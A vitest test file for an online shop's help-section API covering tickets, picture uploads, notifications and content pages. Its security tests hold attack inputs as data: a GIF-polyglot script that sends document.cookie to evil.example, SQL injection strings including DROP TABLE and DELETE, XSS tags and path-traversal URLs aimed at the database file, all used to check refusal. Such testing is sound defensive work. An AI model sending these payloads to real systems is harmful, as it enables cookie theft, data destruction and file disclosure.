/*
 * Exercises the help section of the shop through its API: support tickets with their pictures,
 * notifications and content pages. Each test starts its own server, signs customers in where it
 * needs them, posts forms as the app does, and then checks the answer and often the database rows
 * or stored files behind it. The request helpers work on the one shared server variable, so start
 * must be awaited before any of them is used. After each test the server is closed and its
 * temporary folders are removed. Refusals usually arrive as an ERROR field in the body, while a
 * missing session gives status 403.
 */
import { randomBytes } from "node:crypto";
import fs from "node:fs";
import os from "node:os";
import path from "node:path";
import type { FastifyInstance } from "fastify";
import sharp from "sharp";
import { afterEach, describe, expect, it } from "vitest";
import type { Settings } from "../src/settings.js";
import { form, postApi, signedInCustomer, testServer } from "./helpers.js";
import { type FilePart, multipart, pictures } from "./multipart.js";

/**
 * Set by start and read by the helpers below. It holds one server, so a second start within a test
 * would leave the first one unclosed.
 */
let app: FastifyInstance;
const folders: string[] = [];
afterEach(async () => {
  // The optional call covers a first start that failed and left nothing to close. Closing comes
  // before the folders go, as the server may still have files open in them.
  await app?.close();
  // splice(0) empties the list while handing its entries over, so the next test does not try to
  // remove them again.
  for (const folder of folders.splice(0)) fs.rmSync(folder, { recursive: true, force: true });
});

/**
 * A data folder is passed on only when given, so that testServer's own default is not overwritten
 * with undefined. Overrides are spread last and win.
 */
async function start(dataDir?: string, overrides: Partial<Settings> = {}) {
  app = await testServer({ ...(dataDir ? { dataDir } : {}), ...overrides });
  return app;
}

function dataFolder(): string {
  const folder = fs.mkdtempSync(path.join(os.tmpdir(), "norvessa-help-"));
  // Registered here so that afterEach removes the folder even when the test fails halfway.
  folders.push(folder);
  return folder;
}

/**
 * Leaving out authorization sends the request without a session, which the 403 tests rely on.
 */
function post(pathName: string, fields: Record<string, string>, authorization?: string) {
  return postApi(app, pathName, form(fields), authorization);
}

/**
 * Sends multipart data instead of a plain form. Callers drop the empty file_image field from their
 * fields first, so that the file part is the only one under that name.
 */
function upload(pathName: string, fields: Record<string, string>, files: FilePart[], authorization?: string) {
  return postApi(app, pathName, multipart(fields, files), authorization);
}

/** The form the app posts for a ticket without a picture, fields in its order. */
function ticketForm(overrides: Record<string, string> = {}): Record<string, string> {
  // Overrides replace a field in its place, and names not in the form, such as txt_ticket_id, are
  // added at the end.
  return {
    file_image: "",
    txt_title: "Parcel arrived damaged",
    txt_msg: "The cap of my Oud Noir bottle was cracked when the parcel arrived.",
    txt_urgency: "2",
    ...overrides,
  };
}

/**
 * The default name ends in .jpg whatever the bytes are, which is how a PNG comes to be sent under
 * a JPEG name.
 */
function picturePart(bytes: Buffer, filename = "IMG_20240305.jpg"): FilePart {
  return { field: "file_image", filename, bytes };
}

/**
 * Looks only among open tickets, so a test that closes its ticket must fetch the id beforehand.
 * With no open ticket it throws.
 */
async function firstTicketId(authorization: string): Promise<string> {
  const list = await post("v1/get_ticket_list", {}, authorization);
  return (list.body.OPEN_TICKETS as { TICKET_ID: string }[])[0]!.TICKET_ID;
}

/**
 * Returns the messages oldest first: index 0 is the text the ticket was opened with, index 1 the
 * first reply.
 */
async function conversation(ticketId: string, authorization: string) {
  const res = await post("v1/get_ticket_details", { txt_ticket_id: ticketId }, authorization);
  return (res.body.TICKET_DETAILS as { reply: Record<string, string>[] }).reply;
}

/**
 * A table name cannot be a bound parameter, so it goes into the SQL as text; pass only fixed
 * names. Ordering by rowid makes snapshots taken before and after a request comparable.
 */
function rows(table: string): unknown[] {
  return app.ctx.db.prepare(`SELECT * FROM ${table} ORDER BY rowid`).all();
}

describe("ticket contract", () => {
  it("creates a ticket by form and lists it with the keys the ticket list reads", async () => {
    await start();
    const asha = signedInCustomer(app);
    const created = await post("v1/generate_ticket", ticketForm(), asha.authorization);
    expect(created.body).toMatchObject({ ERROR: "success", MSG: "Ticket created successfully." });
    const list = await post("v1/get_ticket_list", {}, asha.authorization);
    expect(list.body).toMatchObject({ ERROR: "success", CLOSE_TICKETS: [] });
    // The array must match in length, so this also proves that exactly one ticket was created.
    expect(list.body.OPEN_TICKETS).toEqual([
      expect.objectContaining({
        TICKET_ID: expect.any(String),
        TICKET_NO: expect.stringMatching(/^TKT\d{6}$/),
        SUBJECT: "Parcel arrived damaged",
        CONTENT: "The cap of my Oud Noir bottle was cracked when the parcel arrived.",
        URGENCY: "MEDIUM",
      }),
    ]);
  });

  // The app sends a code and the list answers with a word, with 1 as the most urgent.
  it.each([
    { name: "urgency 1 is HIGH", code: "1", urgency: "HIGH" },
    { name: "urgency 2 is MEDIUM", code: "2", urgency: "MEDIUM" },
    { name: "urgency 3 is LOW", code: "3", urgency: "LOW" },
  ])("$name", async ({ code, urgency }) => {
    await start();
    const asha = signedInCustomer(app);
    await post("v1/generate_ticket", ticketForm({ txt_urgency: code }), asha.authorization);
    const list = await post("v1/get_ticket_list", {}, asha.authorization);
    expect((list.body.OPEN_TICKETS as { URGENCY: string }[])[0]!.URGENCY).toBe(urgency);
  });

  it("keeps the conversation in order: the first message, the customer's reply, the shop's answer", async () => {
    await start();
    const asha = signedInCustomer(app);
    await post("v1/generate_ticket", ticketForm(), asha.authorization);
    const id = await firstTicketId(asha.authorization);
    const reply = await post(
      "v1/ticket_reply",
      { txt_ticket_id: id, txt_content: "Order NV1024, photo to follow.", file_image: "" },
      asha.authorization,
    );
    expect(reply.body).toMatchObject({
      ERROR: "success",
      reply_message: { RESPONSE_TYPE: "Client", DESCRIPTION: "Order NV1024, photo to follow.", USERFILE: "" },
    });
    // The shop's answer is written straight into the table. The API hands ids out as text, hence
    // the conversion to a number.
    app.ctx.db
      .prepare("INSERT INTO ticket_messages (ticket_id, response_type, description) VALUES (?, 'Admin', ?)")
      .run(Number(id), "Sorry! A replacement is on its way.");
    const details = await post("v1/get_ticket_details", { txt_ticket_id: id }, asha.authorization);
    expect(details.body).toMatchObject({
      ERROR: "success",
      TICKET_DETAILS: { TICKET_ID: id, SUBJECT: "Parcel arrived damaged" },
    });
    const messages = (details.body.TICKET_DETAILS as { reply: Record<string, string>[] }).reply;
    // Comparing the whole list checks order, sender and the empty picture name of each message at
    // once.
    expect(messages.map((m) => [m.RESPONSE_TYPE, m.DESCRIPTION, m.USERFILE])).toEqual([
      ["Client", "The cap of my Oud Noir bottle was cracked when the parcel arrived.", ""],
      ["Client", "Order NV1024, photo to follow.", ""],
      ["Admin", "Sorry! A replacement is on its way.", ""],
    ]);
  });

  it("moves a closed ticket to the closed list and refuses replies and a second close", async () => {
    await start();
    const asha = signedInCustomer(app);
    await post("v1/generate_ticket", ticketForm(), asha.authorization);
    // Read before closing, because afterwards the ticket is no longer in the open list.
    const id = await firstTicketId(asha.authorization);
    expect((await post("v1/ticket-close", { txt_ticket_id: id }, asha.authorization)).body).toEqual({
      ERROR: "success",
      MSG: "Ticket closed successfully.",
    });
    const list = await post("v1/get_ticket_list", {}, asha.authorization);
    expect(list.body.OPEN_TICKETS).toEqual([]);
    expect((list.body.CLOSE_TICKETS as { TICKET_ID: string }[]).map((t) => t.TICKET_ID)).toEqual([id]);
    const reply = await post(
      "v1/ticket_reply",
      { txt_ticket_id: id, txt_content: "Hello?" },
      asha.authorization,
    );
    expect(reply.body).toEqual({ ERROR: "error", MSG: "This ticket is closed!" });
    expect((await post("v1/ticket-close", { txt_ticket_id: id }, asha.authorization)).body.ERROR).toBe(
      "error",
    );
    // A closed conversation can still be read.
    expect(await conversation(id, asha.authorization)).toHaveLength(1);
  });
});

describe("ticket checks", () => {
  // The long values are one character over their limits, 151 for 150 and 2001 for 2000. Blanks
  // count as empty, and an urgency must be one of the known codes, not its word.
  it.each<{ name: string; change: Record<string, string>; msg: string }>([
    { name: "an empty title", change: { txt_title: "" }, msg: "Title must be not blank" },
    { name: "a title of blanks", change: { txt_title: "   " }, msg: "Title must be not blank" },
    { name: "an empty message", change: { txt_msg: "" }, msg: "Message must be not blank" },
    { name: "a missing urgency", change: { txt_urgency: "" }, msg: "Please select urgency" },
    { name: "an unknown urgency code", change: { txt_urgency: "4" }, msg: "Please select urgency" },
    {
      name: "an urgency word instead of its code",
      change: { txt_urgency: "HIGH" },
      msg: "Please select urgency",
    },
    {
      name: "an over-long title",
      change: { txt_title: "t".repeat(151) },
      msg: "Title must be at most 150 characters!",
    },
    {
      name: "an over-long message",
      change: { txt_msg: "m".repeat(2001) },
      msg: "Message must be at most 2000 characters!",
    },
  ])("refuses a ticket with $name and stores nothing", async ({ change, msg }) => {
    await start();
    const asha = signedInCustomer(app);
    expect((await post("v1/generate_ticket", ticketForm(change), asha.authorization)).body).toEqual({
      ERROR: "error",
      MSG: msg,
    });
    // The refusal must come before anything is written, not merely be reported.
    expect(rows("tickets")).toEqual([]);
  });

  it.each([
    { name: "an empty reply", content: "", msg: "Message must not be blank!" },
    { name: "a reply of blanks", content: "  \n ", msg: "Message must not be blank!" },
    {
      name: "an over-long reply",
      content: "r".repeat(2001),
      msg: "Message must be at most 2000 characters!",
    },
  ])("refuses $name and adds no message", async ({ content, msg }) => {
    await start();
    const asha = signedInCustomer(app);
    await post("v1/generate_ticket", ticketForm(), asha.authorization);
    const id = await firstTicketId(asha.authorization);
    const res = await post(
      "v1/ticket_reply",
      { txt_ticket_id: id, txt_content: content },
      asha.authorization,
    );
    expect(res.body).toEqual({ ERROR: "error", MSG: msg });
    // The one message left is the text the ticket was opened with.
    expect(rows("ticket_messages")).toHaveLength(1);
  });

  it("refuses a new ticket while the customer has 20 open ones", async () => {
    await start();
    const asha = signedInCustomer(app);
    // Awaited one at a time, so each ticket is stored before the next is counted. The twentieth
    // must still succeed, as the row count at the end shows.
    for (let i = 0; i < 20; i++) await post("v1/generate_ticket", ticketForm(), asha.authorization);
    const res = await post("v1/generate_ticket", ticketForm(), asha.authorization);
    expect(res.body.ERROR).toBe("error");
    expect(rows("tickets")).toHaveLength(20);
  });
});

describe("ticket pictures", () => {
  // The extension and type follow the content, not the name sent: the PNG arrives under a .jpg
  // name and comes out as .png. A GIF is converted, so it is expected as WebP.
  it.each([
    { name: "a JPEG", bytes: pictures.jpeg, type: "image/jpeg", ext: "jpg" },
    { name: "a PNG sent under a .jpg name", bytes: pictures.png, type: "image/png", ext: "png" },
    { name: "a GIF, stored as WebP", bytes: pictures.gif, type: "image/webp", ext: "webp" },
    { name: "a WebP", bytes: pictures.webp, type: "image/webp", ext: "webp" },
  ])("takes $name with a new ticket and serves it by its random name", async ({ bytes, type, ext }) => {
    await start();
    const asha = signedInCustomer(app);
    // Takes the empty file_image field out of the form, since the picture itself is sent under
    // that name.
    const { file_image: _, ...fields } = ticketForm();
    const created = await upload("v1/generate_ticket", fields, [picturePart(bytes)], asha.authorization);
    expect(created.body.ERROR).toBe("success");
    const [first] = await conversation(await firstTicketId(asha.authorization), asha.authorization);
    // 32 hex digits followed by the extension of the stored format; nothing of the uploaded
    // filename remains.
    expect(first!.USERFILE).toMatch(new RegExp(`^[0-9a-f]{32}\\.${ext}$`));
    const served = await app.inject({ method: "GET", url: `/public/ticket_files/${first!.USERFILE}` });
    expect(served.statusCode).toBe(200);
    expect(served.headers["content-type"]).toBe(type);
    // Tells the browser to keep to the declared type rather than guess one from the bytes of a
    // customer's upload.
    expect(served.headers["x-content-type-options"]).toBe("nosniff");
    // Decodes the served bytes to prove that they are a real picture of 120 by 80 with no EXIF
    // data, which in a phone photo can include the place it was taken. sharp reports "jpeg" where
    // the extension says "jpg".
    const seen = await sharp(served.rawPayload).metadata();
    expect([seen.format, seen.width, seen.height, seen.exif]).toEqual([
      ext.replace("jpg", "jpeg"),
      120,
      80,
      undefined,
    ]);
    // The recorded size must be that of the picture as served, which can differ from the size
    // uploaded.
    expect(app.ctx.db.prepare("SELECT size FROM ticket_files").get()).toEqual({
      size: served.rawPayload.length,
    });
  });

  it("takes a picture with a reply and hands its name back in the reply record", async () => {
    await start();
    const asha = signedInCustomer(app);
    await post("v1/generate_ticket", ticketForm(), asha.authorization);
    const id = await firstTicketId(asha.authorization);
    const res = await upload(
      "v1/ticket_reply",
      { txt_ticket_id: id, txt_content: "Here is the cracked cap." },
      [picturePart(pictures.png, "cap.png")],
      asha.authorization,
    );
    const record = res.body.reply_message as Record<string, string>;
    expect(record).toMatchObject({ RESPONSE_TYPE: "Client", DESCRIPTION: "Here is the cracked cap." });
    expect(record.USERFILE).toMatch(/^[0-9a-f]{32}\.png$/);
    // The name in the reply's answer and the one in the conversation must agree, as the app may
    // use either to show the picture.
    expect((await conversation(id, asha.authorization))[1]!.USERFILE).toBe(record.USERFILE);
  });

  it("keeps pictures as files under <dataDir>/tickets when the shop has a data folder", async () => {
    const folder = fs.mkdtempSync(path.join(os.tmpdir(), "norvessa-help-"));
    folders.push(folder);
    await start(folder);
    const asha = signedInCustomer(app);
    const { file_image: _, ...fields } = ticketForm();
    await upload("v1/generate_ticket", fields, [picturePart(pictures.jpeg)], asha.authorization);
    const [first] = await conversation(await firstTicketId(asha.authorization), asha.authorization);
    const file = path.join(folder, "tickets", first!.USERFILE!);
    // With a data folder the database row keeps no bytes; the content lives only in the file.
    expect(app.ctx.db.prepare("SELECT bytes FROM ticket_files").get()).toEqual({ bytes: null });
    const served = await app.inject({ method: "GET", url: `/public/ticket_files/${first!.USERFILE}` });
    expect(served.rawPayload.equals(fs.readFileSync(file))).toBe(true);
    // The folder holds this one file and nothing else, so no temporary or second copy is left
    // behind.
    expect(fs.readdirSync(path.join(folder, "tickets"))).toEqual([first!.USERFILE]);
  });

  it("accepts a picture of exactly 5 MB", async () => {
    await start();
    const asha = signedInCustomer(app);
    // A JPEG padded after its end: decoders stop at the end, and so the padding is not stored.
    const bytes = Buffer.alloc(5 * 1024 * 1024, 0);
    // The picture takes the start of the buffer and zeros fill the rest, making 5,242,880 bytes
    // exactly. The limit is therefore inclusive.
    pictures.jpeg.copy(bytes);
    const { file_image: _, ...fields } = ticketForm();
    const res = await upload("v1/generate_ticket", fields, [picturePart(bytes)], asha.authorization);
    expect(res.body.ERROR).toBe("success");
  });

  // Used by two tests, once with a new ticket and once with a reply. The files come from
  // functions, so each case builds its bytes when it runs, not while the tests are being
  // collected.
  const refusedUploads: { name: string; files: () => FilePart[]; msg: string }[] = [
    {
      name: "a text file named .jpg",
      // The name and the declared type both say JPEG, so only a look at the bytes can refuse it.
      files: () => [
        {
          field: "file_image",
          filename: "photo.jpg",
          bytes: Buffer.from("just some text"),
          contentType: "image/jpeg",
        },
      ],
      msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
    },
    {
      name: "an HTML page posing as a PNG",
      files: () => [
        {
          field: "file_image",
          filename: "x.png",
          bytes: Buffer.from("<html><script>alert(1)</script>"),
          contentType: "image/png",
        },
      ],
      msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
    },
    {
      name: "an SVG (which can carry scripts)",
      files: () => [
        {
          field: "file_image",
          filename: "x.svg",
          bytes: Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"/>'),
          contentType: "image/svg+xml",
        },
      ],
      msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
    },
    {
      name: "a PDF",
      files: () => [{ field: "file_image", filename: "bill.pdf", bytes: Buffer.from("%PDF-1.7\n%...") }],
      msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
    },
    {
      name: "a RIFF file that is not WebP (a WAV)",
      // WebP and WAV share the RIFF container: four letters, a four-byte length (0x24, or 36) and
      // then the kind. Only the kind at offset 8, WAVE instead of WEBP, tells them apart.
      files: () => [
        { field: "file_image", filename: "a.webp", bytes: Buffer.from("RIFF\x24\0\0\0WAVEfmt ") },
      ],
      msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
    },
    {
      name: "an empty file",
      files: () => [{ field: "file_image", filename: "empty.jpg", bytes: Buffer.alloc(0) }],
      msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
    },
    {
      name: "the first bytes of a JPEG followed by noise",
      // The opening bytes pass a signature check, so the refusal has to come from decoding the
      // picture.
      files: () => [picturePart(Buffer.concat([pictures.jpeg.subarray(0, 4), randomBytes(400)]))],
      msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
    },
    {
      name: "a JPEG cut short",
      // The header is genuine but the image data stops after 120 bytes, so a decoder that
      // tolerates missing data would let it through.
      files: () => [picturePart(pictures.jpeg.subarray(0, 120))],
      msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
    },
    {
      name: "a GIF header that is JavaScript",
      // The text opens like a GIF and is also a valid script that assigns to a variable named
      // GIF89a, so checking the first six bytes is not enough.
      files: () => [
        picturePart(Buffer.from("GIF89a=1;fetch('//evil.example/'+document.cookie);//"), "a.gif"),
      ],
      msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
    },
    {
      name: "a PNG signature with markup instead of a picture",
      // The first eight bytes are the complete PNG signature; what follows is markup.
      files: () => [
        picturePart(
          Buffer.concat([pictures.png.subarray(0, 8), Buffer.from("<html><script>alert(1)</script>")]),
          "x.png",
        ),
      ],
      msg: "Please attach a JPEG, PNG, WebP or GIF picture!",
    },
    {
      name: "a picture one byte over 5 MB",
      // One byte more than the accepted size, 5,242,881 in all. It starts with a valid JPEG, so
      // size is the only ground for refusing it.
      files: () => {
        const bytes = Buffer.alloc(5 * 1024 * 1024 + 1, 7);
        pictures.jpeg.copy(bytes);
        return [picturePart(bytes)];
      },
      msg: "The picture must be at most 5 MB!",
    },
    {
      name: "two pictures",
      // Both parts carry the field name file_image and each is acceptable alone, so it is their
      // number that is refused.
      files: () => [picturePart(pictures.jpeg), picturePart(pictures.png, "second.png")],
      msg: "Please attach only one picture!",
    },
  ];

  it.each(refusedUploads)("refuses $name with a new ticket and stores nothing", async ({ files, msg }) => {
    const folder = dataFolder();
    await start(folder);
    const asha = signedInCustomer(app);
    const { file_image: _, ...fields } = ticketForm();
    const res = await upload("v1/generate_ticket", fields, files(), asha.authorization);
    // A refused picture is an ordinary answer with status 200; the app learns of it from ERROR in
    // the body.
    expect(res.status).toBe(200);
    expect(res.body).toEqual({ ERROR: "error", MSG: msg });
    expect([rows("tickets"), rows("ticket_files")]).toEqual([[], []]);
    // readdirSync throws when the folder is missing, so this asks for a folder that exists and is
    // empty.
    expect(fs.readdirSync(path.join(folder, "tickets"))).toEqual([]);
  });

  it.each(refusedUploads)("refuses $name with a reply and stores nothing", async ({ files, msg }) => {
    await start();
    const asha = signedInCustomer(app);
    await post("v1/generate_ticket", ticketForm(), asha.authorization);
    const id = await firstTicketId(asha.authorization);
    const res = await upload(
      "v1/ticket_reply",
      { txt_ticket_id: id, txt_content: "See picture" },
      files(),
      asha.authorization,
    );
    expect(res.body).toEqual({ ERROR: "error", MSG: msg });
    // The refused picture takes its text down with it: only the opening message is there, although
    // "See picture" would be valid by itself.
    expect([rows("ticket_messages").length, rows("ticket_files")]).toEqual([1, []]);
  });

  it("removes the stored file again when the ticket cannot be saved", async () => {
    const folder = dataFolder();
    await start(folder);
    const asha = signedInCustomer(app);
    // Makes each insert of a message fail, so the ticket cannot be completed although the form and
    // picture are valid. The trigger has to wait until the server has started, because the table
    // must exist.
    app.ctx.db.exec(
      "CREATE TRIGGER fail_messages BEFORE INSERT ON ticket_messages BEGIN SELECT RAISE(ABORT, 'disk full'); END",
    );
    const { file_image: _, ...fields } = ticketForm();
    const res = await upload("v1/generate_ticket", fields, [picturePart(pictures.jpeg)], asha.authorization);
    expect(res.status).toBe(500);
    // A database rollback does not reach the disk, so the file has to be removed separately. The
    // next check covers the ticket row.
    expect(fs.readdirSync(path.join(folder, "tickets"))).toEqual([]);
    expect(rows("tickets")).toEqual([]);
  });
});

const ticketRoutes = [
  "v1/get_ticket_list",
  "v1/generate_ticket",
  "v1/get_ticket_details",
  "v1/ticket_reply",
  "v1/ticket-close",
];

describe("ticket security", () => {
  // Five routes with two cases each give ten tests: one without a token, one with a token no
  // session has.
  it.each(
    ticketRoutes.flatMap((route) => [
      { name: `${route} answers 403 without a token`, route, authorization: undefined },
      { name: `${route} answers 403 to an unknown token`, route, authorization: "0123abcd_TP1A.220624.014" },
    ]),
  )("$name", async ({ route, authorization }) => {
    await start();
    // One form carries the fields of all the ticket routes, so the 403 cannot be put down to a
    // missing field.
    expect(
      (await post(route, ticketForm({ txt_ticket_id: "1", txt_content: "x" }), authorization)).status,
    ).toBe(403);
  });

  it("answers 403 to a picture upload without a session and stores nothing", async () => {
    await start();
    const { file_image: _, ...fields } = ticketForm();
    // No authorization is passed. The picture is a good one, so the missing session is the only
    // reason for the refusal.
    const res = await upload("v1/generate_ticket", fields, [picturePart(pictures.jpeg)]);
    expect(res.status).toBe(403);
    expect([rows("tickets"), rows("ticket_files")]).toEqual([[], []]);
  });

  it.each<{ name: string; route: string; fields: Record<string, string> }>([
    { name: "reading", route: "v1/get_ticket_details", fields: {} },
    { name: "replying to", route: "v1/ticket_reply", fields: { txt_content: "I am someone else" } },
    { name: "closing", route: "v1/ticket-close", fields: {} },
  ])("refuses $name another customer's ticket and changes nothing", async ({ route, fields }) => {
    await start();
    const asha = signedInCustomer(app);
    const ravi = signedInCustomer(app, "Ravi Kumar");
    await post("v1/generate_ticket", ticketForm(), asha.authorization);
    const id = await firstTicketId(asha.authorization);
    // Taken after the ticket exists and before the other customer acts, so any change to a ticket
    // or message shows in the comparison.
    const before = [rows("tickets"), rows("ticket_messages")];
    const res = await post(route, { txt_ticket_id: id, ...fields }, ravi.authorization);
    // The other customer is told the ticket was not found, not that it belongs to someone else, so
    // the answer does not confirm that the id exists.
    expect(res.body).toEqual({ ERROR: "error", MSG: "Ticket not found!" });
    expect([rows("tickets"), rows("ticket_messages")]).toEqual(before);
    expect((await post("v1/get_ticket_list", {}, ravi.authorization)).body.OPEN_TICKETS).toEqual([]);
  });

  // The first two start with a digit, which a lenient parse such as parseInt would read as 1. The
  // last is a well-formed number that matches no ticket. In the title %j quotes the value, so the
  // empty id stays visible.
  it.each(["1 OR 1=1", "1; DELETE FROM tickets", "' OR ''='", "", "0", "-1", "9999999"])(
    "refuses ticket id %j everywhere and changes nothing",
    async (text) => {
      await start();
      const asha = signedInCustomer(app);
      await post("v1/generate_ticket", ticketForm(), asha.authorization);
      const before = [rows("tickets"), rows("ticket_messages")];
      for (const route of ["v1/get_ticket_details", "v1/ticket_reply", "v1/ticket-close"]) {
        // The text is sent to every route so that a reply is not refused for being blank, which
        // would hide how the id is handled.
        const res = await post(route, { txt_ticket_id: text, txt_content: "hello" }, asha.authorization);
        expect(res.body.ERROR).toBe("error");
      }
      expect([rows("tickets"), rows("ticket_messages")]).toEqual(before);
    },
  );

  it("stores injection and markup text in tickets as plain text", async () => {
    await start();
    const asha = signedInCustomer(app);
    // The quote and bracket would end a value pasted into SQL, and the tag would run if shown as
    // HTML. The text must come back character for character, neither cut nor escaped.
    const evil = "'); DROP TABLE tickets; -- <img src=x onerror=alert(1)>";
    await post("v1/generate_ticket", ticketForm({ txt_title: evil, txt_msg: evil }), asha.authorization);
    const list = await post("v1/get_ticket_list", {}, asha.authorization);
    expect((list.body.OPEN_TICKETS as { SUBJECT: string }[])[0]!.SUBJECT).toBe(evil);
  });

  // The random name is known only once a picture has been uploaded, so the ISSUED entries are keys
  // that the test turns into addresses. The others are used as written, %2F being an encoded
  // slash.
  it.each([
    { name: "a well-formed name that was never issued", url: `/public/ticket_files/${"a".repeat(32)}.jpg` },
    { name: "a climb out of the folder", url: "/public/ticket_files/..%2F..%2Fshop.sqlite" },
    { name: "a climb written with dots", url: "/public/ticket_files/%2e%2e%2fshop.sqlite" },
    { name: "the issued name in capitals", url: "ISSUED_UPPER" },
    { name: "the issued name with another extension", url: "ISSUED_PNG" },
    { name: "the issued name without its extension", url: "ISSUED_BARE" },
  ])("answers 404 to $name", async ({ url }) => {
    await start();
    const asha = signedInCustomer(app);
    const { file_image: _, ...fields } = ticketForm();
    await upload("v1/generate_ticket", fields, [picturePart(pictures.jpeg)], asha.authorization);
    const [first] = await conversation(await firstTicketId(asha.authorization), asha.authorization);
    const issued = first!.USERFILE!;
    // Each variant differs from the issued name in one way, so a lookup that ignores case or
    // extension would be caught. Ordinary addresses are not keys here and give undefined, which
    // the request below replaces with the address itself.
    const target = {
      ISSUED_UPPER: `/public/ticket_files/${issued.toUpperCase()}`,
      ISSUED_PNG: `/public/ticket_files/${issued.replace(".jpg", ".png")}`,
      ISSUED_BARE: `/public/ticket_files/${issued.replace(".jpg", "")}`,
    }[url];
    const res = await app.inject({ method: "GET", url: target ?? url });
    expect(res.statusCode).toBe(404);
  });
});

describe("notifications", () => {
  it("answers the list with its own success word and the keys the bell list reads", async () => {
    await start();
    const asha = signedInCustomer(app);
    const res = await post("v1/user_notification", {}, asha.authorization);
    // Unlike the ticket routes, this one puts a sentence in ERROR on success, so "success" must
    // not be expected here.
    expect(res.body).toMatchObject({ ERROR: "Get notification successfully." });
    const list = res.body.NOTIFICATION as { IMAGE: string; SEND_DATE: string; DESC: string }[];
    // Without this an empty list would pass the checks in the loop unseen.
    expect(list.length).toBeGreaterThan(0);
    for (const n of list) {
      expect(Object.keys(n).sort()).toEqual(["DESC", "IMAGE", "SEND_DATE"]);
      expect(n.SEND_DATE).toMatch(/^\d{4}-\d{2}-\d{2} \d{2}:\d{2}:\d{2}$/);
      expect(n.IMAGE.startsWith(`${app.ctx.settings.publicUrl}/`)).toBe(true);
    }
    // Dates written from year down to second sort correctly as text, so comparing b with a puts
    // the newest first. The list is copied because sort works in place and would otherwise change
    // the value under test.
    const sorted = [...list].sort((a, b) => b.SEND_DATE.localeCompare(a.SEND_DATE));
    expect(list).toEqual(sorted);
  });

  it("serves every notification picture the list names", async () => {
    await start();
    const asha = signedInCustomer(app);
    const list = (await post("v1/user_notification", {}, asha.authorization)).body.NOTIFICATION as {
      IMAGE: string;
    }[];
    for (const { IMAGE } of list) {
      // IMAGE is a full address; cutting off the public URL leaves the path that inject needs.
      const res = await app.inject({ method: "GET", url: IMAGE.slice(app.ctx.settings.publicUrl.length) });
      expect(res.statusCode).toBe(200);
      expect(res.headers["content-type"]).toContain("image/svg+xml");
    }
    // Plain objects inherit a property called constructor, so a picture table looked up without an
    // own-key check would find something under this name.
    const unknown = await app.inject({ method: "GET", url: "/public/notification_images/constructor.svg" });
    expect(unknown.statusCode).toBe(404);
  });

  it("shows a customer's own notification to that customer only, in shop time", async () => {
    await start();
    const asha = signedInCustomer(app);
    const ravi = signedInCustomer(app, "Ravi Kumar");
    // The row belongs to one customer. Its 2030 date puts it at the head of a list ordered newest
    // first, which is why index 0 is checked.
    app.ctx.db
      .prepare(
        "INSERT INTO notifications (customer_id, description, picture, sent_at) VALUES (?, ?, 'offer', ?)",
      )
      .run(asha.id, "Your order NV1024 is on the way.", "2030-03-05 08:50:00");
    const ashas = (await post("v1/user_notification", {}, asha.authorization)).body.NOTIFICATION as Record<
      string,
      string
    >[];
    // Stored 08:50 is shown as 14:20, five and a half hours later: times are kept in UTC and shown
    // in Indian time.
    expect(ashas[0]).toMatchObject({
      DESC: "Your order NV1024 is on the way.",
      SEND_DATE: "2030-03-05 14:20:00",
    });
    const ravis = (await post("v1/user_notification", {}, ravi.authorization)).body.NOTIFICATION as {
      DESC: string;
    }[];
    // Looks through the whole list rather than its first entry, since the message must not appear
    // anywhere for the other customer.
    expect(ravis.map((n) => n.DESC)).not.toContain("Your order NV1024 is on the way.");
  });

  it("answers 403 without a session", async () => {
    await start();
    expect((await post("v1/user_notification", {})).status).toBe(403);
  });
});

describe("content pages", () => {
  // The key is the plain "T&C"; form encoding has to turn its ampersand into %26, or the value
  // would end after the T.
  it.each([
    { name: "about us", key: "about_us", words: "About Norvessa" },
    { name: "terms, whose key travels encoded as T%26C", key: "T&C", words: "Terms &amp; Conditions" },
    { name: "the privacy policy", key: "privacy_policy", words: "Privacy Policy" },
    { name: "the shipping and refund policy", key: "refund", words: "Refunds" },
  ])("serves $name as HTML", async ({ key, words }) => {
    await start();
    // Sent without authorization: these pages can be read before signing in.
    const res = await post("v1/show_content", { content_for: key });
    expect(res.body).toMatchObject({ ERROR: "success" });
    // The content is HTML, so an ampersand in a heading is expected as &amp;.
    expect(res.body.CONTENT_DATA).toContain(words);
    // The answer begins directly with a heading, a fragment to be placed in a page rather than a
    // whole document.
    expect(res.body.CONTENT_DATA).toMatch(/^<h2>/);
  });

  // Keys must match exactly, letter case included, and the refusal is the same for each of these.
  it.each([
    { name: "an unknown key", key: "shipping" },
    { name: "an empty key", key: "" },
    { name: "an injection string", key: "about_us' OR '1'='1" },
    { name: "a key in other letter case", key: "ABOUT_US" },
  ])("refuses $name", async ({ key }) => {
    await start();
    expect((await post("v1/show_content", { content_for: key })).body).toEqual({
      ERROR: "error",
      MSG: "Content not found!",
    });
  });
});
